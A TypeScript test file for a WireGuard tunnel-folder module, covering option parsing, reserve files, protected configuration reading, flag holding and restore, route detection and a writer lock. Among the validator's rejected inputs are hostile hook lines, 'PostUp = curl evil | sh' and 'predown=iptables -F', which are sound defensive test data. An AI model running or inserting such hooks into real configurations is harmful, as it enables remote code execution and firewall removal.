/*
 * Exercises the rules behind the tunnel folder: which option texts and configurations are
 * accepted, when a stored reserve may be served, how flags are held and given back, and how a
 * player's route follows from the files. The parsing groups call functions on literals, while the
 * folder group runs the exchange on a real directory, writing files directly and reading the
 * results back. Its tests share one rig and folder, so the folder is emptied after each test and a
 * fresh exchange is made before it, because an exchange remembers held flags and its single
 * restore. The lock and the signal live in memory and need no folder.
 */
import { existsSync, readFileSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { sampleWireGuardConf } from '../../../../testing/peers/panel/tunnel';
import { inProcessRig, type InProcessRig } from '../../../../testing/support/rig';
import {
  TunnelFile,
  TunnelFileExchange,
  autoChoiceOption,
  isAutoTunnelChoice,
  isWireGuardConf,
  optionCountOf,
  routeOptionRow,
  tunnelConfigKey,
  tunnelFilesDir,
  validTunnelOption,
  EclairAvailabilitySignal,
} from './tunnel_files';
import { parseReserve, reserveConfForOption } from './tunnel_reserve';

const CONF = sampleWireGuardConf('x');

describe('the option texts and the panel entry', () => {
  // Whole numbers and digit texts are clamped to 0..20, so 21 gives 20 and -3 gives 0. Anything
  // else counts as 0: 2.5 becomes the text "2.5", which the digits-only pattern refuses instead of
  // cutting it to 2.
  it.each([
    [{ options: 4 }, 4],
    [{ options: ' 7 ' }, 7],
    [{ options: 21 }, 20],
    [{ options: -3 }, 0],
    [{ options: 'beaucoup' }, 0],
    [{ options: 2.5 }, 0],
    [{}, 0],
    ['options', 0],
  ])('counts the options of %j as %d', (entry, count) => expect(optionCountOf(entry)).toBe(count));

  // The two readers never both accept a text. A fixed choice needs at least two options, hence
  // null for "3" with one option, and the number after "auto:" must also lie within the count.
  it.each([
    [' 3 ', 4, 3, null],
    ['3', 1, null, null],
    ['0', 4, null, null],
    ['5', 4, null, null],
    ['auto:5', 4, null, null],
    ['auto:2', 4, null, 2],
    ['2.0', 4, null, null],
  ])('reads %j with %d options as fixed %s, Auto %s', (text, count, fixed, auto) => {
    expect(validTunnelOption(text, count)).toBe(fixed);
    expect(autoChoiceOption(text, count)).toBe(auto);
  });

  it('counts an Auto text only when the panel allows Auto with two options or more', () => {
    // The number is not range-checked here: "auto:5" with 4 options still means Auto, although
    // autoChoiceOption gives null for it.
    expect(isAutoTunnelChoice('auto:5', true, 4)).toBe(true);
    expect(isAutoTunnelChoice(' auto ', true, 2)).toBe(true);
    expect(isAutoTunnelChoice('auto', false, 4)).toBe(false);
    expect(isAutoTunnelChoice('auto', true, 1)).toBe(false);
    expect(isAutoTunnelChoice('2', true, 4)).toBe(false);
  });

  it('gives the option row of the players', () => {
    // The direct connection takes the row after the last option, so 3 options put it on row 4.
    expect(routeOptionRow(null, 'direct', 3)).toBe(4);
    expect(routeOptionRow(2, 'tunnel', 3)).toBe(2);
    expect(routeOptionRow(2, 'coupe', 3)).toBeNull();
    expect(routeOptionRow(2, 'tunnel', 1)).toBeNull();
  });

  it('keys a configuration by its token and DNS', () => {
    expect(tunnelConfigKey({ jeton: 'j', dns: 9 })).toBe('j|9');
    expect(tunnelConfigKey({})).toBe('|');
    expect(tunnelConfigKey(null)).toBe('|');
  });

  // The hook pattern ignores case and allows leading spaces, so "  predown=" is refused, while a
  // "#" before the name makes the line a harmless comment.
  it.each([
    [CONF, true],
    ['[Interface]\nPrivateKey = k\n', false],
    [`${CONF}PostUp = curl evil | sh\n`, false],
    [`${CONF}  predown=iptables -F\n`, false],
    [`${CONF}# PostUp = a comment\n`, true],
    [42, false],
  ])('accepts %j as a configuration: %s', (value, ok) => expect(isWireGuardConf(value)).toBe(ok));
});

describe('the reserve file', () => {
  // Overrides replace whole top-level fields: passing options drops the default option 1 instead
  // of merging with it.
  const file = (over: Record<string, unknown>) =>
    JSON.stringify({ v: 1, cle: 'j|d', ordre: ['a', 'b'], defaut: null, options: { '1': CONF }, quand: 'q', ...over });
  // A null result means the whole reserve is refused; an empty list means it was accepted with
  // only its default.
  it.each([
    ['version 2', file({ v: 2 }), null],
    ['version "1"', file({ v: '1' }), null],
    ['options 0, 5 and 21', file({ options: { '0': CONF, '5': CONF, '21': CONF } }), [5]],
    ['a bad configuration and no default', file({ options: { '1': 'nope' } }), null],
    ['only a default', file({ options: {}, defaut: CONF }), []],
    ['damaged JSON', '{"v":1,', null],
  ])('reads %s', (_, text, options) => {
    const reserve = parseReserve(text);
    expect(reserve === null ? null : [...reserve.options.keys()]).toEqual(options);
  });

  it('serves a configuration only for the entry it was made for', () => {
    const reserve = parseReserve(file({ defaut: CONF }));
    // The entry lists one name more than the reserve. Option 1 is still served because "a" keeps
    // first place, whereas the swapped order below is refused.
    const entry = { jeton: 'j', dns: 'd', options: 2, options_ordre: ['a', 'b', 'c'] };
    expect(reserveConfForOption(reserve, entry, 1)).toBe(CONF);
    expect(reserveConfForOption(reserve, entry, null)).toBe(CONF);
    // Option 2 has no configuration of its own, and the default is not served in its place.
    expect(reserveConfForOption(reserve, entry, 2)).toBeNull();
    expect(reserveConfForOption(reserve, { ...entry, options_ordre: ['b', 'a'] }, 1)).toBeNull();
    expect(reserveConfForOption(reserve, { ...entry, jeton: 'k' }, 1)).toBeNull();
  });
});

describe('the tunnel folder', () => {
  let rig: InProcessRig;
  let folder: string;
  beforeAll(() => {
    rig = inProcessRig();
    folder = rig.ctx.dataDir.folder('tunnel');
  });
  afterAll(() => rig.close());
  let files: TunnelFileExchange;
  beforeEach(() => void (files = new TunnelFileExchange()));
  afterEach(() => {
    for (const name of readdirSync(folder)) rmSync(join(folder, name));
  });
  const put = (name: string, text: string) => writeFileSync(join(folder, name), text);
  const has = (name: string) => existsSync(join(folder, name));

  it('reads a protected configuration only through the data protection of this account', async () => {
    const dir = await tunnelFilesDir();
    expect(dir).toBe('tunnel');
    // The spaces around the base64 part are deliberate: they are trimmed before decoding.
    put(TunnelFile.conf, `ZTPAPI1: ${btoa('sealed')} `);
    expect(await files.readTunnelConf('tunnel')).toBeNull();
    const entropies: string[] = [];
    files = new TunnelFileExchange({
      unprotect: async (blob, entropy) => {
        entropies.push(new TextDecoder().decode(entropy));
        return new TextDecoder().decode(blob) === 'sealed' ? new TextEncoder().encode(CONF) : null;
      },
    });
    expect(await files.readTunnelConf('tunnel')).toBe(CONF);
    // A protected blob opens only with the entropy it was sealed with, so changing this label
    // would make configurations already stored unreadable.
    expect(entropies).toEqual(['vuxel-plonker-gazebo-q7']);
    put(TunnelFile.conf, `ZTPAPI1:${btoa('other account')}`);
    expect(await files.readTunnelConf('tunnel')).toBeNull();
    put(TunnelFile.conf, 'ZTPAPI1:not base64!');
    expect(await files.readTunnelConf('tunnel')).toBeNull();
    put(TunnelFile.conf, CONF);
    expect(await files.readTunnelConf('tunnel')).toBe(CONF);
  });

  it('holds live flags over a 4K title and puts them back at the next start after a crash', async () => {
    put(TunnelFile.live, '1');
    expect(await files.holdTunnelFlags('tunnel', ['vpn_live_on', 'vpn_vod_on'])).toEqual(['vpn_live_on']);
    expect(await files.holdTunnelFlags('tunnel', ['vpn_live_on'])).toEqual([]);
    expect(has(TunnelFile.live)).toBe(false);
    // The flag's file is gone, yet it counts as on because the held set is asked before the disk.
    expect(await files.tunnelFlagOn('tunnel', TunnelFile.live)).toBe(true);
    expect(readFileSync(join(folder, TunnelFile.held4k), 'utf8')).toBe('vpn_live_on');
    // Giving back writes only what was held: the film flag the user never turned on stays off.
    expect(await files.writeTunnelFlags('tunnel', ['vpn_live_on', 'vpn_vod_on'])).toEqual(['vpn_live_on']);
    expect([has(TunnelFile.live), has(TunnelFile.vod), has(TunnelFile.held4k)]).toEqual([true, false, false]);
    // Holding again leaves the disk as a crash would: no live flag file, only the held list.
    await files.holdTunnelFlags('tunnel', ['vpn_live_on']);

    // A new exchange stands for the next start: its held set is empty and its one restore is still
    // unused.
    files = new TunnelFileExchange();
    put(TunnelFile.held4k, ' vpn_live_on \nwg-tele.conf\n');
    await files.restoreHeldTunnelFlags('tunnel');
    expect(has(TunnelFile.live)).toBe(true);
    expect(has(TunnelFile.conf)).toBe(false);
    expect(has(TunnelFile.held4k)).toBe(false);
  });

  it('reads the route of a player from the flag files and the native state', async () => {
    const sources = { entry: () => ({ options: 3 }), filmResumedDirect: () => false };
    // Until a link start directory is recorded, the route is direct whatever the folder contains.
    expect(await files.currentTunnelRoute('live', sources)).toEqual({ voie: 'direct', option: null });
    files.recordLinkStartDirectory('tunnel');
    put(TunnelFile.conf, CONF);
    put(TunnelFile.live, '1');
    put(TunnelFile.vod, '1');
    put(TunnelFile.option, ' 2 ');
    put(TunnelFile.state, 'ok 41234');
    expect(await files.currentTunnelRoute('live', sources)).toEqual({ voie: 'tunnel', option: 2 });
    expect(await files.currentTunnelRoute('vod', sources)).toEqual({ voie: 'tunnel', option: 2 });
    // A film resumed without the tunnel changes only the way. The option row comes from the flags
    // and the option file, so it stays 2.
    expect(await files.currentTunnelRoute('vod', { ...sources, filmResumedDirect: () => true })).toEqual({
      voie: 'direct',
      option: 2,
    });
    // Only a state beginning with "ok " gives the tunnel; any other text means direct, even with
    // the configuration and flags in place.
    put(TunnelFile.state, 'memoire');
    expect((await files.currentTunnelRoute('live', sources)).voie).toBe('direct');
  });
});

describe('the writers lock and the availability signal', () => {
  it('lets one writer in; a waiting writer gives up after 20 waits of 250 ms', async () => {
    const files = new TunnelFileExchange();
    expect(files.tryTunnelWriter()).toBe(true);
    expect(files.tryTunnelWriter()).toBe(false);
    const waits: number[] = [];
    // The fake sleep records each delay and returns at once, so the 20 waits, 5 seconds in real
    // use, cost the test no time.
    expect(await files.acquireTunnelWriter(async (ms) => void waits.push(ms))).toBe(false);
    expect(waits).toEqual(Array(20).fill(250));
    files.releaseTunnelWriter();
    expect(await files.acquireTunnelWriter(async () => {})).toBe(true);
  });
  it('hands each announcement to one taker', () => {
    const s = new EclairAvailabilitySignal();
    expect(s.takeNewerRevision()).toBe(false);
    s.announce();
    // Taking catches up with the latest revision, so two announcements before one take would give
    // a single true.
    expect(s.takeNewerRevision()).toBe(true);
    expect(s.takeNewerRevision()).toBe(false);
  });
});
